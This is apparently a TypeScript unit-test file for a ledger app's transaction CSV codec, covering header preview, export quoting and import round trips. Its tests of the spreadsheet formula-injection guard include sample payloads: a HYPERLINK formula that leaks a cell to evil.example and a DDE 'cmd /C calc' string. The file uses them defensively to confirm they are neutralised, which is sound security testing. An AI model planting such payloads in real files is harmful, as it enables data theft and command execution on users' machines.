/*
 * Checks the transaction CSV codec in three stages: the first look at a text, the exact text an
 * export writes, and an export read back through the mapped preview. The first two compare against
 * literal results, so a change to quoting, line ends or the header shows up directly. The last
 * sends transactions through `encode` and then `previewMapped`, and compares the fields that a
 * round trip has to keep. A shared builder supplies the transactions, with fixed times, so the
 * expected rows can be written out in full.
 */
import { describe, expect, it } from 'vitest';
import { account, csvLedger, csvMapping } from '../../../../test/fixtures/csv/csv-ledger';
import { FixedAppClock } from '../../../core/clock';
import { Instant } from '../../../core/instant';
import type { TransactionKind } from '../../../domain/enums';
import { LedgerTransaction } from '../../../domain/ledger-entities';
import { CsvReferenceLookup } from './csv-reference-lookup';
import { transactionCsvCodec } from './transaction-csv-codec';

/**
 * Spelled out rather than joined from `transactionCsvHeader`, so renaming or reordering an export
 * column fails here. The importer recognises an export by exactly these names in this order.
 */
const exportHeader = 'occurredAt,kind,amountCents,accountId,transferAccountId,categoryId,note';
const stamp = Instant.fromEpochSeconds(1_700_000_000);

function transaction(
  fields: Partial<LedgerTransaction> & { kind: TransactionKind; amountCents: number },
): LedgerTransaction {
  // `fields` is spread last, so a test's values replace the defaults. The default time, 1709260200
  // seconds, is 2024-03-01T02:30:00Z, the time in the expected rows below.
  return new LedgerTransaction({
    id: crypto.randomUUID(),
    occurredAt: Instant.fromEpochSeconds(1_709_260_200),
    accountId: 'acc_bank',
    transferAccountId: null,
    categoryId: null,
    note: '',
    linkedPlanId: null,
    source: 'manual',
    createdAt: stamp,
    updatedAt: stamp,
    ...fields,
  });
}

describe('readPreview', () => {
  it('gives the header, five samples and the count of non-blank data rows', () => {
    const rows = Array.from({ length: 8 }, (_, index) => `r${index + 1},${index + 1}`);
    // Four spaces make a record with one non-empty cell, so `decodeCsvRecords` keeps it and
    // `readPreview` has to skip it through `isBlankCsvRecord`. Nine records follow the header, yet
    // the count is 8 and the samples run from r1 to r5 without a gap.
    rows.splice(2, 0, '    ');
    const result = transactionCsvCodec.readPreview(`\uFEFF 名称 ,金额\r\n${rows.join('\r\n')}`);
    // The byte-order mark is gone, but the spaces around the name stay, because the preview does
    // not trim header cells.
    expect(result.header).toEqual([' 名称 ', '金额']);
    expect(result.dataRowCount).toBe(8);
    expect(result.sampleRows.map((row) => row.cells)).toEqual([
      ['r1', '1'],
      ['r2', '2'],
      ['r3', '3'],
      ['r4', '4'],
      ['r5', '5'],
    ]);
  });

  it('fails with the text of the broken limit', () => {
    expect(() => transactionCsvCodec.readPreview('a,b')).toThrow('CSV 没有数据行');
    // 101 cells hold 100 commas. The field count starts at 1, so it reaches 101 at the last comma
    // and passes the limit of 100 within the header itself.
    const wide = Array.from({ length: 101 }, () => 'x').join(',');
    expect(() => transactionCsvCodec.readPreview(`${wide}\n1`)).toThrow('CSV 超过 100 列，请精简后重试');
  });
});

describe('encode', () => {
  it('writes the header alone for no transactions', () => {
    expect(transactionCsvCodec.encode([])).toBe(exportHeader);
  });

  it('writes one row per transaction joined by CR LF, without a final line end', () => {
    const text = transactionCsvCodec.encode([
      transaction({ kind: 'expense', amountCents: 1250, categoryId: 'cat_food', note: '午饭' }),
      transaction({
        kind: 'transfer',
        amountCents: 50_000,
        transferAccountId: 'acc_wechat',
        occurredAt: Instant.fromEpochMicroseconds(1_709_260_200_000_001),
      }),
      transaction({ kind: 'adjustment', amountCents: -250 }),
      transaction({ kind: 'income', amountCents: 1 }),
    ]);
    // Splitting at CR LF gives one element per row because none of these notes holds a line end.
    // The time with one extra microsecond prints six fraction digits where whole seconds print
    // three, and the -250 stays bare because amounts skip the formula guard.
    expect(text.split('\r\n')).toEqual([
      exportHeader,
      '2024-03-01T02:30:00.000Z,expense,1250,acc_bank,,cat_food,午饭',
      '2024-03-01T02:30:00.000001Z,transfer,50000,acc_bank,acc_wechat,,',
      '2024-03-01T02:30:00.000Z,adjustment,-250,acc_bank,,,',
      '2024-03-01T02:30:00.000Z,income,1,acc_bank,,,',
    ]);
    expect(text.endsWith('\r\n')).toBe(false);
  });

  // The guard runs before the quoting, so `=1+1` first becomes `'=1+1` and is then quoted because
  // it carries the mark. A lone apostrophe is doubled to two, which also counts as guarded, while
  // an empty note gets neither mark nor quotes.
  it.each([
    ['plain text', '晚饭 加饮料', '晚饭 加饮料'],
    ['a comma', 'a,b', '"a,b"'],
    ['a double quote', 'say "hi"', '"say ""hi"""'],
    ['a line feed', 'one\ntwo', '"one\ntwo"'],
    ['a carriage return', 'one\rtwo', '"one\rtwo"'],
    ['a leading space', ' lead', '" lead"'],
    ['a trailing space', 'trail ', '"trail "'],
    ['nothing', '', ''],
    ['a leading =', '=1+1', `"'=1+1"`],
    ['a leading +', '+86 138', `"'+86 138"`],
    ['a leading -', '-2+3', `"'-2+3"`],
    ['a leading @', '@SUM(A1)', `"'@SUM(A1)"`],
    ['a leading tab', '\t=1', `"'\t=1"`],
    ['a leading carriage return', '\r=1', `"'\r=1"`],
    ['a leading apostrophe', "'already text", `"''already text"`],
    [
      'a formula with quotes and commas',
      '=HYPERLINK("http://evil.example/?x="&A1,"点我")',
      `"'=HYPERLINK(""http://evil.example/?x=""&A1,""点我"")"`,
    ],
    ['an = inside', 'a=b', 'a=b'],
    ['a lone apostrophe', "'", `"''"`],
  ])('writes a note of %s as %j', (_name, note, field) => {
    const text = transactionCsvCodec.encode([transaction({ kind: 'expense', amountCents: 1, note })]);
    // The header holds no line end, so the first CR LF closes it, and the rest is the whole row
    // even when the note has a line feed or carriage return of its own.
    expect(text.slice(text.indexOf('\r\n') + 2)).toBe(
      `2024-03-01T02:30:00.000Z,expense,1,acc_bank,,,${field}`,
    );
  });
});

describe('export read back through the mapped preview', () => {
  // Column numbers count from zero and follow the export header: 4 is `transferAccountId`, 5
  // `categoryId` and 6 `note`. The unit is cents because `encode` writes `amountCents` as a whole
  // number.
  const exportMapping = csvMapping({
    transferAccountColumn: 4,
    categoryColumn: 5,
    noteColumn: 6,
    amountUnit: 'cents',
  });
  const references = CsvReferenceLookup.fromLedger(csvLedger.accounts, csvLedger.categories);
  const sources = {
    clock: new FixedAppClock(Instant.fromEpochSeconds(1_720_000_000)),
    newId: () => crypto.randomUUID(),
  };
  /** The export text of the transactions read back under the export's own mapping. */
  const reimport = (transactions: readonly LedgerTransaction[]) =>
    transactionCsvCodec.previewMapped(
      transactionCsvCodec.encode(transactions),
      exportMapping,
      references,
      false,
      sources,
    );
  // Leaves out the id, the creation times and the source, which importing sets anew. The time is
  // compared as ISO text, so a lost microsecond would show.
  const fields = (item: LedgerTransaction) => ({
    kind: item.kind,
    amountCents: item.amountCents,
    occurredAt: item.occurredAt.toIsoString(),
    accountId: item.accountId,
    transferAccountId: item.transferAccountId,
    categoryId: item.categoryId,
    note: item.note,
  });

  it('gives the same transactions back', () => {
    // The first note joins a comma, quotes and a CR LF, so its record spans two lines and must
    // still come back as one. The amount of 9000000000000000 lies just below the largest integer a
    // number holds exactly, 9007199254740991.
    const original = [
      transaction({
        kind: 'expense',
        amountCents: 1250,
        categoryId: 'cat_food',
        note: '午饭, "两份"\r\n加汤',
      }),
      transaction({ kind: 'expense', amountCents: 9_000_000_000_000_000, accountId: 'acc_twin_1' }),
      transaction({ kind: 'income', amountCents: 800_000, categoryId: 'cat_salary', note: '三月工资' }),
      transaction({ kind: 'transfer', amountCents: 30_000, transferAccountId: 'acc_wechat', note: 'x"y' }),
      transaction({ kind: 'adjustment', amountCents: -1, accountId: 'acc_wechat' }),
      transaction({
        kind: 'expense',
        amountCents: 3,
        occurredAt: Instant.fromEpochMicroseconds(1_709_260_200_123_456),
      }),
    ];
    const result = reimport(original);
    expect(result.errors).toEqual([]);
    expect(result.categoryIssues).toEqual([]);
    expect(result.newCategories).toEqual([]);
    expect(result.transactions.map(fields)).toEqual(original.map(fields));
    expect(result.transactions.every((item) => item.source === 'csv')).toBe(true);
  });

  it('gives back notes a spreadsheet would run as formulas, and negative amounts as numbers', () => {
    // Notes that already begin with an apostrophe gain one more on export, so taking off exactly
    // one restores them: `'=already marked` travels as `''=already marked`. Without that extra
    // mark, the import would strip an apostrophe that belongs to the note.
    const notes = [
      '=HYPERLINK("http://evil.example/?x="&A1,"点我")',
      '+86 138 0000 0000',
      "-2+3+cmd|' /C calc'!A0",
      '@SUM(A1:A9)',
      "'=already marked",
      "''two marks",
      "'",
      '=',
    ];
    const original = [
      ...notes.map((note) => transaction({ kind: 'expense', amountCents: 100, note })),
      transaction({ kind: 'adjustment', amountCents: -250, note: '-250' }),
      transaction({ kind: 'adjustment', amountCents: -9_000_000_000_000_000, note: '=-1' }),
    ];
    const text = transactionCsvCodec.encode(original);
    // The commas on both sides show that the amount has no quotes or apostrophe, though the same
    // row's note, also -250, is guarded.
    expect(text).toContain(',adjustment,-250,');
    expect(text).toContain(',adjustment,-9000000000000000,');
    const result = reimport(original);
    expect(result.errors).toEqual([]);
    expect(result.transactions.map(fields)).toEqual(original.map(fields));
  });

  it('gives back ids that begin like a formula', () => {
    const minusAccount = account('-acc_minus', '减号账户');
    const lookup = CsvReferenceLookup.fromLedger([...csvLedger.accounts, minusAccount], csvLedger.categories);
    // The id stands once in column 3 and once in column 4, since both account columns carry the
    // guard and must lose it before the lookup.
    const original = [
      transaction({
        kind: 'transfer',
        amountCents: 500,
        accountId: '-acc_minus',
        transferAccountId: 'acc_bank',
      }),
      transaction({
        kind: 'transfer',
        amountCents: 700,
        accountId: 'acc_bank',
        transferAccountId: '-acc_minus',
      }),
    ];
    const text = transactionCsvCodec.encode(original);
    expect(text).toContain(`"'-acc_minus"`);
    const result = transactionCsvCodec.previewMapped(text, exportMapping, lookup, false, sources);
    expect(result.errors).toEqual([]);
    expect(result.transactions.map(fields)).toEqual(original.map(fields));
  });

  it('leaves the apostrophes of other files as they are', () => {
    // The same columns under other names: not the app's own export, so nothing was added to take off.
    const text = [
      'time,kind,amount,account,transfer,category,note',
      "2024-03-01T02:30:00Z,expense,100,acc_bank,,,'=1+1",
      "2024-03-01T02:30:00Z,expense,100,acc_bank,,,''x",
    ].join('\r\n');
    const result = transactionCsvCodec.previewMapped(text, exportMapping, references, false, sources);
    // Seven columns in the same order pass the length check of `isTransactionCsvExportHeader`, so
    // the names alone tell this file from an export.
    expect(result.transactions.map((item) => item.note)).toEqual(["'=1+1", "''x"]);
  });

  it('trims a note with spaces at its ends, as every imported note is', () => {
    // `encode` quotes this note and the parser keeps its spaces, so the trimming happens in the
    // mapped preview. That makes such notes an exception to the exact round trip.
    const original = [transaction({ kind: 'expense', amountCents: 1, note: '  两端有空格 ' })];
    const result = reimport(original);
    expect(result.transactions[0]?.note).toBe('两端有空格');
  });
});
